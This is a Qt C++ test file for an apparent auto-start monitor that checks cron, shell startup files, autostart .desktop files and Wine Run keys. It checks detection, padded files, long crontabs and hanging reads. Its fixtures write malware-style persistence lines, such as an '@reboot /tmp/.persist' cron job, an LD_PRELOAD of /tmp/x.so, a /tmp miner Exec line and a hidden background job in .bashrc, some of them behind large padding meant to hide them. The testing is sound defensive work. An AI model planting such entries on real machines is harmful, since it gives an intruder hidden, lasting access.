        QCOMPARE(f.guard->sources().at(3)->settingName(), QStringLiteral("Virus-GuardCron"));
        // The first listing is the baseline, so its line is not reported.
        f.guard->poll();
        QCOMPARE(f.presenter.shown(), 0);
        f.runElsewhere(
            QStringLiteral("echo '@reboot /tmp/.persist' >> '%1'; touch $ROOT/var/spool/cron/crontabs")
                .arg(listing));
        QTRY_COMPARE_WITH_TIMEOUT(f.presenter.shown(), 1, VirusGuard::PollInterval * 4);
        const VirusGuardEntry entry = f.presenter.entries.front();
        // An entry from the listing is located as "crontab -l", not by a file.
        QCOMPARE(entry.keyLocation, QStringLiteral("crontab -l"));
        QCOMPARE(entry.name, QStringLiteral("@reboot /tmp/.persist"));
        QCOMPARE(f.reports().size(), 1);
        // Such an entry cannot be edited in place; the reason points to crontab -e.
        QVERIFY(f.guard->RemoveEntry(entry).contains(QLatin1String("crontab -e")));
    }

    // Padding before an entry hides nothing: each file is read to its end.
    void paddedEntries_data()
    {
        QTest::addColumn<QString>("file"); // below the root
        QTest::addColumn<QByteArray>("before");
        QTest::addColumn<qint64>("padding"); // bytes of a comment line or of other keys
        QTest::addColumn<QByteArray>("after");
        QTest::addColumn<QString>("name");
        QTest::addColumn<QString>("data");
        // 1.1 MB of padding before the entry in the plain text files.
        const qint64 mb = 1100 * 1000;
        QTest::newRow("bashrc") << QStringLiteral("/home/user/.bashrc") << QByteArray("# ~/.bashrc\n") << mb
                                << QByteArray("(/tmp/.b &)\n") << QStringLiteral(".bashrc")
                                << QStringLiteral("(/tmp/.b &)");
        QTest::newRow("profile.d") << QStringLiteral("/etc/profile.d/pad.sh") << QByteArray() << mb
                                   << QByteArray("export LD_PRELOAD=/tmp/x.so") << QStringLiteral("pad.sh")
                                   << QStringLiteral("export LD_PRELOAD=/tmp/x.so");
        QTest::newRow("desktop before Exec")
            << QStringLiteral("/home/user/.config/autostart/pad.desktop")
            << QByteArray("[Desktop Entry]\nType=Application\n") << mb << QByteArray("Exec=/tmp/.x/miner\n")
            << QStringLiteral("pad.desktop") << QStringLiteral("/tmp/.x/miner");
        // 65 MiB of other keys before the Run key, more than 64 MiB, so a read that stopped there
        // would miss the entry.
        QTest::newRow("wine Run key after 64 MiB")
            << QStringLiteral("/home/user/.wine/user.reg") << QByteArray("WINE REGISTRY Version 2\n")
            << qint64(65) * 1024 * 1024
            << QByteArray(
                   "[Software\\\\Microsoft\\\\Windows\\\\CurrentVersion\\\\Run] 1\n\"Late\"=\"late.exe\"\n")
            << QStringLiteral("Late") << QStringLiteral("late.exe");
    }
    void paddedEntries()
    {
        QFETCH(QString, file);
        QFETCH(QByteArray, before);
        QFETCH(qint64, padding);
        QFETCH(QByteArray, after);
        QFETCH(QString, name);
        QFETCH(QString, data);
        Fixture f;
        f.start();
        const bool wine = file.endsWith(QLatin1String(".reg"));
        QFile out(f.root + file);
        QVERIFY(out.open(QIODevice::WriteOnly | QIODevice::Truncate));
        out.write(before);
        if (wine) {
            // Many keys with many values, none watched.
            QByteArray key = "\n[Software\\\\Padding] 1\n";
            for (int v = 0; v < 1000; ++v)
                key += "\"value" + QByteArray::number(v) + "\"=\"" + QByteArray(40, 'p') + "\"\n";
            // Whole keys are written until at least the padding size, so the file always ends with
            // complete keys.
            for (qint64 written = 0; written < padding; written += key.size())
                out.write(key);
            out.write("\n");
        } else {
            const QByteArray chunk(64 * 1024, 'x');
            // The padding is one long comment line, ended by the newline below.
            out.write("# ");
            for (qint64 written = 0; written < padding; written += chunk.size())
                out.write(chunk);
            out.write("\n");
        }
        out.write(after);
        out.close();
        f.guard->poll();
        const VirusGuardEntry entry = f.only();
        QCOMPARE(entry.name, name);
        QCOMPARE(entry.data, data);
        // No "Unable to check" row: the large file was read in full.
        QCOMPARE(f.env.texts().filter(QStringLiteral("Unable to check")), QStringList());
    }

    // Every new job line of a long /etc/crontab is reported; in silent mode
    // each is logged at once.
    void everyCronLine()
    {
        Fixture f;
        f.env.settings.virusSilent = true;
        f.start();
        QByteArray lines = "SHELL=/bin/sh\n17 * * * * root cd / && run-parts /etc/cron.hourly\n";
        // 100,000 new job lines after the two seeded ones; reserve assumes about 40 bytes a line.
        const int count = 100000;
        lines.reserve(count * 40);
        for (int i = 0; i < count; ++i)
            lines += "* * * * * root /tmp/job" + QByteArray::number(i) + "\n";
        f.write(f.places.etcCrontab, lines);
        f.guard->poll();
        const QStringList reports = f.reports();
        // Silent mode logs every new line, in file order, from job0 to job99999.
        QCOMPARE(reports.size(), count);
        QVERIFY(reports.first().contains(QLatin1String("New Entry Name: * * * * * root /tmp/job0 |")));
        QVERIFY(reports.last().contains(QLatin1String("New Entry Name: * * * * * root /tmp/job99999 |")));
        f.guard->poll();
        // A second poll logs none of them again.
        QCOMPARE(f.reports().size(), count);
    }

    // A place whose read never comes back holds that place only: the poll
    // goes on without it (other places are still reported), the event loop
    // never waits on it, the place is said not to answer (once), and it is
    // read again once it answers.
    void hangingPlace()
    {
        Fixture f;
        const QString bashrc = f.places.home + QStringLiteral("/.bashrc");
        f.start();
        // Restores the normal read wait, so a hung read is given up within it instead of 20 s.
        f.guard->setReadWait(VirusGuard::kReadWait);
        QVERIFY(f.guard->isActive());

        std::mutex mutex;
        std::condition_variable released;
        bool hang = true;
        // Blocks any read of .bashrc for up to 30 s, until release() clears hang; other paths pass
        // through.
        AutoStartFiles::setReadHook([&](const QString& path) {
            if (path != bashrc)
                return;
            std::unique_lock lock(mutex);
            released.wait_for(lock, std::chrono::seconds(30), [&] { return !hang; });
        });
        const auto release = [&] {
            {
                const std::lock_guard lock(mutex);
                hang = false;
            }
            released.notify_all();
        };
        // Releases the blocked read and clears the hook in its destructor, even if a check returns
        // early, so the reading thread does not stay stuck.
        struct Cleanup
        {
            std::function<void()> run;
            ~Cleanup() { run(); }
        } cleanup{[&] {
            release();
            AutoStartFiles::setReadHook(nullptr);
        }};

        // How long the event loop goes without running a 5 ms timer.
        QElapsedTimer since;
        qint64 longest = 0;
        QTimer probe;
        probe.setInterval(5);
        // Records the longest gap between probe timeouts, which measures how long the event loop
        // was blocked.
        QObject::connect(&probe, &QTimer::timeout, [&] { longest = std::max(longest, since.restart()); });
        since.start();
        probe.start();

        f.write(bashrc, "# ~/.bashrc\nexport EDITOR=vi\n(/tmp/.b &)\n");
        // Waits until the guard reports source 6 as in the middle of a read.
        QTRY_VERIFY_WITH_TIMEOUT(f.guard->reading(6), VirusGuard::PollInterval * 2);
        f.write(f.places.configHome + QStringLiteral("/autostart/other.desktop"),
                "[Desktop Entry]\nExec=other\n");
        // The other place is still polled and reported while .bashrc hangs.
        QTRY_COMPARE_WITH_TIMEOUT(f.presenter.shown(), 1, VirusGuard::PollInterval * 3);
        QCOMPARE(f.presenter.entries.front().name, QStringLiteral("other.desktop"));
        // Putting the entry in the baseline keeps it from being shown again once its alert is
        // released.
        f.guard->addToBaseline(f.presenter.entries.front());
        f.env.alert.release(f.presenter.tickets.front());
        const QString silent = QStringLiteral("Unable to check auto-start place - Place: ");
        // The no-answer row comes after kNoAnswer plus up to two polls, and only once.
        QTRY_COMPARE_WITH_TIMEOUT(f.env.texts().filter(silent).size(), 1,
                                  int(VirusGuard::kNoAnswer.count()) + VirusGuard::PollInterval * 2);
        const QString row = f.env.texts().filter(silent).front();
        QVERIFY2(row.contains(bashrc) &&
                     row.endsWith(QLatin1String(
                         " | Reason: It does not answer. It is checked again once it answers.")),
                 qPrintable(row));
        QCOMPARE(f.presenter.shown(), 1);

        release();
        // Once released, the held read completes and the new .bashrc line is reported.
        QTRY_COMPARE_WITH_TIMEOUT(f.presenter.shown(), 2, VirusGuard::PollInterval * 3);
        QCOMPARE(f.presenter.entries.back().data, QStringLiteral("(/tmp/.b &)"));
        // One row says the place is checked again, and no second no-answer row follows.
        QCOMPARE(f.env.texts().filter(QStringLiteral("Checking auto-start place again - Place: ")).size(), 1);
        QCOMPARE(f.env.texts().filter(silent).size(), 1);
        probe.stop();
        // The event loop never stalled more than 50 ms, so the hung read never blocked it.
        QVERIFY2(longest <= 50, qPrintable(QStringLiteral("the event loop stalled %1 ms").arg(longest)));
    }
};

QTEST_GUILESS_MAIN(TestAutoStartSources)
#include "test_autostartsources.moc"
